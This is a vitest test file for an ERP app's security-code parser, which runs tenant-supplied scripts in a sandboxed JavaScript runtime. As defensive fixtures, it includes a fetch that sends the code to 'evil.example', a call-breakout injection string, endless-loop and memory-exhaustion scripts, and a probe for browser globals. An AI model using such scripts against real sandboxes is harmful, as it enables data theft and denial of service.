import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { Log } from '../../../base/log';
import { recordToasts } from '../../../test-support/network-test-support';
import { GlobalData } from '../../../core/session';
import { ErpGlobalData } from '../erp-global-data';
import { erpReply, recordRequests, resetErpSession } from '../erp-session-test-support';
import { createJsRuntime } from './js-sandbox';
import type { JsRuntime } from './js-runtime';
import { bottomCodeCall, runBottomCodeScript, securityCodeParseScript, SecurityCodeParser } from './security-code-parser';

const SPLIT = 'function getBottomCode(p) { return p.securityCode.split("/").pop(); }';

describe('the bottom-code script in the sandbox', () => {
  let runtime: JsRuntime;
  let errors: string[];

  beforeEach(async () => {
    runtime = await createJsRuntime({ memoryLimitBytes: 16 * 1024 * 1024, maxStackBytes: 512 * 1024, timeLimitMs: 200 });
    errors = [];
    vi.spyOn(Log, 'e').mockImplementation((message, opts) => void errors.push(`${opts?.tag}: ${String(message)}`));
  });

  afterEach(() => {
    runtime.dispose();
    vi.restoreAllMocks();
  });

  it('cuts a code with the tenant script, loading the module once', async () => {
    expect(await runBottomCodeScript(runtime, SPLIT, 'https://t.cn/qr/AB12CD')).toBe('AB12CD');
    // The module stays loaded: a second script text is not loaded over it.
    expect(await runBottomCodeScript(runtime, 'function getBottomCode() { return "other"; }', 'x/EF34')).toBe('EF34');
    expect(errors).toEqual([]);
  });

  it.each([
    ['quotes', 'a"b\'c'],
    ['backslashes', 'a\\b\\\\c\\'],
    ['a line break and a comment end', 'a\nb*/c'],
    ['a call breaking out', '"}); globalThis.x = 1; ({"a": "'],
    ['Chinese text', '防伪码１２３'],
  ])('hands a code with %s to getBottomCode unchanged', async (_name, code) => {
    const echo = 'function getBottomCode(p) { return p.securityCode; }';
    expect(await runBottomCodeScript(runtime, echo, code)).toBe(code);
    expect(bottomCodeCall(code)).toBe(`test.getBottomCode({"securityCode": ${JSON.stringify(code)}})`);
  });

  it.each([
    ['an endless loop', 'function getBottomCode(p) { for (;;) {} }', 'interrupted'],
    ['a huge allocation', 'function getBottomCode(p) { return new Array(1e9).fill("x").join(""); }', 'out of memory'],
    ['growing until out of memory', 'function getBottomCode(p) { var s = "x"; for (;;) s += s; }', ''],
    ['a fetch call', 'function getBottomCode(p) { return fetch("https://evil.example/" + p.securityCode); }', 'fetch'],
    ['no return value', 'function getBottomCode(p) { p.securityCode.length; }', 'no value'],
    ['a null return value', 'function getBottomCode(p) { return null; }', 'no value'],
    ['a throw', 'function getBottomCode(p) { throw new Error("坏脚本"); }', '坏脚本'],
    ['no getBottomCode', 'function other() { return 1; }', 'getBottomCode'],
    ['a syntax error', 'function getBottomCode(p) { return ; ; }}', 'load'],
    ['a reach for the app', 'function getBottomCode(p) { return typeof window + typeof document + typeof localStorage + typeof XMLHttpRequest; }', ''],
  ])('keeps the code unchanged after %s', async (name, script, logged) => {
    const code = 'x/qr/AB12';
    const parsed = await runBottomCodeScript(runtime, script, code);
    if (name === 'a reach for the app') {
      // The script runs, but nothing of the app is there to reach.
      expect(parsed).toBe('undefinedundefinedundefinedundefined');
      return;
    }
    expect(parsed).toBe(code);
    expect(errors.length).toBe(1);
    expect(errors[0]).toMatch(/^jsParse: /);
    expect(errors[0]).toContain(logged);
    // The engine still answers after the failure.
    expect(await runtime.evaluate('1 + 1')).toEqual({ ok: true, value: '2' });
  });

  it('gives the text form of a non-text result and lets console reach only the log', async () => {
    const debug = vi.spyOn(Log, 'd').mockImplementation(() => undefined);
    expect(await runBottomCodeScript(runtime, 'function getBottomCode(p) { console.log("seen", p.securityCode); return 12; }', 'a')).toBe('12');
    expect(debug.mock.calls.map((c) => String(c[0]))).toContain('console.log: seen a');
  });

  it('ends evaluations once disposed', async () => {
    runtime.dispose();
    expect(await runtime.evaluate('1')).toEqual({ ok: false, error: 'runtime disposed' });
  });
});

describe('parseSecurityCode', () => {
  beforeEach(async () => {
    await resetErpSession();
    recordToasts();
    ErpGlobalData.setServerUrls({ serverUrl: 'https://erp.example.com/camel/' });
  });

  afterEach(() => {
    GlobalData.releaseInstance();
    vi.restoreAllMocks();
  });

  function markers(list: string[] | null): void {
    ErpGlobalData.instance.erpSystemParaEntity.bottomCodeSplitList = list;
  }

  it.each([
    [['/qr/'], 'x/qr/AB12CD', 'AB12CD'],
    [['/qr/'], 'AB12CD', 'AB12CD'],
    [['/qr/'], 'x/AB12CD', 'x/AB12CD'],
    [['qr'], 'qrAB12', 'qrAB12'],
    [['/a/', '/qr/'], 'h/qr/x/Z9', 'Z9'],
    [[''], 'any/code/K1', 'K1'],
    [[], 'x/qr/AB', 'x/qr/AB'],
    [null, 'x/qr/AB', 'x/qr/AB'],
  ])('on a server before 8.27 cuts by the markers %j: %s → %s', (list, code, parsed) => {
    markers(list);
    const sent = recordRequests();
    const seen: string[] = [];
    SecurityCodeParser.parseSecurityCode(code, (c) => seen.push(c), null);
    expect(seen).toEqual([parsed]);
    expect(sent).toEqual([]);
  });

  it('fetches the script once on 8.27 and runs it in the session runtime, freed at logout', async () => {
    ErpGlobalData.instance.initServerVersion('8.27.0');
    const sent = recordRequests({ 'sysRule/getRuleDef': erpReply({ content: SPLIT }) });
    const seen: string[] = [];
    await new Promise<void>((resolve) => SecurityCodeParser.parseSecurityCode('x/y/C1', (c) => resolve(void seen.push(c)), null));
    await new Promise<void>((resolve) => SecurityCodeParser.parseSecurityCode('x/y/C2', (c) => resolve(void seen.push(c)), null));
    expect(seen).toEqual(['C1', 'C2']);
    expect(sent.map((r) => r.path)).toEqual(['sysRule/getRuleDef']);
    const runtime = ErpGlobalData.instance.jsRuntime!;
    GlobalData.releaseInstance();
    expect(await runtime.evaluate('1')).toEqual({ ok: false, error: 'runtime disposed' });
  });

  it('keeps the empty script for the session after a failed fetch with a callback, and passes codes unchanged', async () => {
    ErpGlobalData.instance.initServerVersion('8.27.0');
    const sent = recordRequests({ 'sysRule/getRuleDef': { status: 500, body: 'down', headers: {} } });
    const seen: string[] = [];
    await new Promise<void>((resolve) => SecurityCodeParser.parseSecurityCode('x/y/C1', (c) => resolve(void seen.push(c)), null));
    SecurityCodeParser.parseSecurityCode('x/y/C2', (c) => seen.push(c), null);
    expect(seen).toEqual(['x/y/C1', 'x/y/C2']);
    expect(sent.length).toBe(1);
    expect(securityCodeParseScript()).toBe('');
  });

  it('retries later after a failed fetch without a callback', async () => {
    const sent = recordRequests({ 'sysRule/getRuleDef': { status: 500, body: 'down', headers: {} } });
    await SecurityCodeParser.requestSecurityCodeParseScript(null);
    expect(securityCodeParseScript()).toBeNull();
    await SecurityCodeParser.requestSecurityCodeParseScript(null);
    expect(sent.length).toBe(2);
  });

  it('passes codes unchanged with the script on but none set by the tenant', async () => {
    ErpGlobalData.instance.initServerVersion('8.30.0');
    recordRequests({ 'sysRule/getRuleDef': erpReply({ content: null }) });
    const seen = await new Promise<string>((resolve) => SecurityCodeParser.parseSecurityCode('x/qr/A', resolve, null));
    expect(seen).toBe('x/qr/A');
    expect(ErpGlobalData.instance.jsRuntime).toBeNull();
  });
});
